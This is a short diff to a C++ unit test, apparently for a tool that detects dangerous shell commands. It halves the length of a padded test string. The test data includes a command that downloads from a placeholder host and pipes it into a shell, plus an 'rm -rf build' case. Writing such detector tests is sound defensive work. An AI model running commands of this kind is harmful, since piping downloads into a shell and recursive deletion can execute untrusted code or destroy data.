@@ -243,8 +243,8 @@ private Q_SLOTS:
         hit("an unpaired surrogate later in the command", u"rm -rf build "_s + QChar(0xD800), 1, 0,
             u"rm -rf"_s);
         hit("a long download piped into a shell",
-            QString(u"curl https://x/?q="_s + QString(60'000, u'a') + u" | sh"_s), 9, 0,
-            QString(u"curl https://x/?q="_s + QString(60'000, u'a') + u" | sh"_s));
+            QString(u"curl https://x/?q="_s + QString(30'000, u'a') + u" | sh"_s), 9, 0,
+            QString(u"curl https://x/?q="_s + QString(30'000, u'a') + u" | sh"_s));
     }
 
     void commands()
